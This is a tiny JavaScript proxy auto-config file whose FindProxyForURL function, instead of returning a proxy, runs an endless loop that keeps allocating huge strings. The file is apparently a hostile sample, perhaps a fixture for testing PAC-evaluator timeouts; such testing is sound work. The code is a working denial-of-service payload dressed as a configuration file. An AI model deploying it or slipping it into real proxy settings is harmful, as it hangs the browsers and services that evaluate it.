function FindProxyForURL(url, host) {
  for (;;) { try { Array(1e7).join('x'); } catch (e) {} }
}
